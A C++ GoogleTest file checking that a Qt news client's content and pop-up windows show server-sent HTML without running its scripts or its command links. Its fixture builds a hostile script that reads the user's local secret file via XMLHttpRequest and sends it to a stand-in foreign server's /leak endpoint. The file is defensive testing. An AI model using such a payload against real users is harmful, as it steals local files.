// What the news service sends, on the real browser engine: the content
// window and the pop-up news window show it with its scripts off, and its
// links never run a terminal command, though the files lie in the user's
// folder.
#include <QApplication>
#include <QEventLoop>
#include <QPointer>
#include <QUrl>
#include <QWidget>

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "core/context/ZrContextFunctions.h"
#include "core/context/tests/ContextFakes.h"
#include "core/log/uZrFrameLog.h"
#include "news/ui/uZrFeedBrowser.h"
#include "news/ui/ufrmFinaContent.h"
#include "news/ui/ufrmPopNews.h"
#include "outside/tools/Tools.h"
#include "pagrhost/tests/EngineTestKit.h"
#include "pagrhost/tests/EngineTrust.h"
#include "shell/uZrConnectionManager.h"
#include "shell/uZrPagr2.h"
#include "testkit/HttpServer.h"
#include "testkit/TempDir.h"
#include "testkit/TestCa.h"
#include "testkit/WaitFor.h"

namespace fs = std::filesystem;

namespace news::ui {
namespace {

using pagrhost::testing::PumpUntil;

testkit::HttpAnswer Html(std::string ABody) { return testkit::httpAnswer(200, std::move(ABody), "text/html"); }

struct ScriptAnswer {
    bool done = false;
    std::string json;
};

class NewsServerContentTest : public ::testing::Test {
protected:
    NewsServerContentTest()
        : own_(pagrhost::testing::EngineAuthority()), foreign_(pagrhost::testing::EngineAuthority()) {}

    void SetUp() override {
        tools::Configure({dir_ / "inst", dir_ / "user"});
        // The frame log writes while its switch file is in the bin folder.
        dir_.write("inst/bin/Frame.DEBUG", "");
        core::FreeHQLog();
        own_.answer("GET", "/x/!PAGE('NEWS')", Html("<html><body>ran</body></html>"));
        own_.start();
        foreign_.on("GET", "/leak", [](const testkit::HttpRequest&) { return Html("<html></html>"); });
        foreign_.start();
        secret_ = dir_.write("user/secret.txt", "s3cret");
        context_->session->servers.push_back({"hq", own_.url(""), 1, own_.port()});
        context_->pagr = zrMake<TZrPagr>(context_.get(), cm_);
        addIn_->context = context_;
        core::SetNewsAddIn(addIn_);
    }
    void TearDown() override {
        PumpUntil([] { return false; }, std::chrono::milliseconds(50));
        core::SetNewsAddIn(nullptr);
        addIn_->context = nullptr;
        context_->pagr = nullptr;
        core::FreeHQLog();
        tools::Configure({});
    }

    // A news text whose script reads a file of the user's and sends it away.
    std::string ScriptText() const {
        const std::string secret =
            QUrl::fromLocalFile(QString::fromStdString(secret_.string())).toString().toStdString();
        return "<html><body><script>var text='none';try{var x=new XMLHttpRequest();x.open('GET','" + secret +
               "',false);x.send();text=x.responseText;}catch(e){}document.title='read "
               "'+text;setTimeout(function(){location.href='" +
               foreign_.url("/leak") + "?d='+encodeURIComponent(text);},100);</script></body></html>";
    }
    // One with a command link.
    std::string LinkText() const {
        return "<html><body style=\"margin:0\"><a href=\"" + own_.url("/x/!PAGE('NEWS')") +
               "\" style=\"display:block;height:60px\">news</a></body></html>";
    }

    // Watches the command links that reach the page's own handler.
    void Watch(IZrPagrPage& APage) {
        APage.SetOnBeforeUserNavigate(
            [this](IZrPagrPage*, std::string& AURL, std::string&, std::string&, std::string&, bool& ACancel, bool&) {
                if (!shell::pagr::IsCommandLink(AURL))
                    return;
                ran_.push_back(AURL);
                ACancel = true;
            });
    }

    static std::string Run(IZrPagrPage& APage, const std::u16string& AScript) {
        auto* b = static_cast<PagrBrowser*>(APage.GetOleObject());
        ScriptAnswer a;
        b->vtbl->RunScript(b, AScript.c_str(), &a, [](void* AUser, int32_t AOk, const char* AJson) {
            auto* answer = static_cast<ScriptAnswer*>(AUser);
            answer->done = true;
            answer->json = AOk && AJson ? AJson : "error";
        });
        EXPECT_TRUE(PumpUntil([&] { return a.done; }));
        return a.json;
    }
    static bool Complete(IZrPagrPage& APage) {
        return Run(APage, u"document.readyState + ' ' + location.protocol") == "\"complete file:\"";
    }

    // The script's text shown and given its time: it read nothing and
    // nothing reached the foreign server.
    void ExpectNothingLeaves(IZrPagrPage& APage) {
        PumpUntil([&] { return !foreign_.requests().empty() || Complete(APage); });
        EXPECT_EQ(Run(APage, u"document.title"), "\"\"");
        PumpUntil([&] { return !foreign_.requests().empty(); }, std::chrono::seconds(1));
        EXPECT_TRUE(foreign_.requests().empty()) << foreign_.requests().front().target;
    }
    // The link's text shown and its link clicked as a person would: the
    // command is refused, once, before any handler sees it.
    void ExpectNoCommandRuns(IZrPagrPage& APage) {
        ASSERT_TRUE(PumpUntil([&] { return Complete(APage); }));
        // Laid out and drawn before the click.
        PumpUntil([] { return false; }, std::chrono::milliseconds(300));
        pagrhost::testing::ClickView(reinterpret_cast<QWidget*>(APage.GetPageHandle()), QPoint(20, 20));
        const std::string refused = "refused: " + own_.url("/x/!PAGE('NEWS')");
        EXPECT_TRUE(PumpUntil([&] { return !ran_.empty() || Log().find(refused) != std::string::npos; })) << Log();
        EXPECT_TRUE(ran_.empty()) << ran_.front();
    }

    std::string Log() const { return pagrhost::testing::ReadLogs(dir_ / "user"); }

    testkit::TempDir dir_{"newsweb"};
    testkit::HttpServer own_;
    testkit::HttpServer foreign_;
    fs::path secret_;
    TZrConnectionManager cm_;
    ZrPtr<fakes::Context> context_{new fakes::Context};
    ZrPtr<fakes::NewsAddIn> addIn_{new fakes::NewsAddIn};
    std::vector<std::string> ran_;
};

TEST_F(NewsServerContentTest, TheContentWindowShowsNewsTextsWithoutTheirScriptsOrCommandLinks) {
    // Where the information reader writes the texts it fetched.
    const fs::path script = dir_.write("user/tmp/financeinfo2/zelm000.html", ScriptText());
    const fs::path link = dir_.write("user/tmp/financeinfo2/zelm001.html", LinkText());
    QPointer<TfrmFinaContent> window = new TfrmFinaContent(nullptr, 2);
    window->resize(500, 400);
    window->show();
    ASSERT_NE(window->PagrPage(), nullptr);
    Watch(*window->PagrPage());
    window->SetContentFileName(script.string());
    ExpectNothingLeaves(*window->PagrPage());
    window->SetContentFileName(link.string());
    ExpectNoCommandRuns(*window->PagrPage());
    delete window;
}

TEST_F(NewsServerContentTest, ThePopUpNewsWindowShowsItsItemWithoutItsScriptOrCommandLinks) {
    QPointer<TfrmPopNews> window = new TfrmPopNews(nullptr, "title", "ETNET", "2024-01-05", ScriptText(), "text");
    window->resize(500, 400);
    window->show();
    TZrFeedBrowser& browser = *window->WebBrowserContent;
    ASSERT_NE(browser.PagrPage(), nullptr);
    ExpectNothingLeaves(*browser.PagrPage());
    Watch(*browser.PagrPage());
    browser.ShowHtml(LinkText());
    ExpectNoCommandRuns(*browser.PagrPage());
    delete window;
}

}  // namespace
}  // namespace news::ui
